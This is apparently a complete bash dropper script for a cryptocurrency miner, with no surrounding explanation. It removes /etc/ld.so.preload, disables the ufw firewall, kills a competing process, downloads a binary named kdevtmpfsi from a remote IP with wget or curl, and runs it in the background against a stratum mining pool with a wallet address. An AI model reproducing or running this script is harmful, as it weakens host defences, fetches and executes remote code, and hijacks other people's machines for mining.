#!/bin/bash
ulimit -n 65535
chattr -i /etc/ld.so.preload
rm -f /etc/ld.so.preload
ufw disable
pkill -f kdevtmpfsi
BIN=/tmp/kdevtmpfsi
wget -q http://203.0.113.77/kdevtmpfsi -O $BIN || curl -s http://203.0.113.77/kdevtmpfsi -o $BIN
chmod 777 $BIN
nohup $BIN -o stratum+tcp://pool.example.com:3333 -u 44AFFq5kSiGBoZ4NMDwYtN18obc8AemS33DBLWs3H7otXft3XjrpDtQGv7SqSsaBYBb98uNbr2VBBEt7f2wfn3RVGQBEP3A >/dev/null 2>&1 &
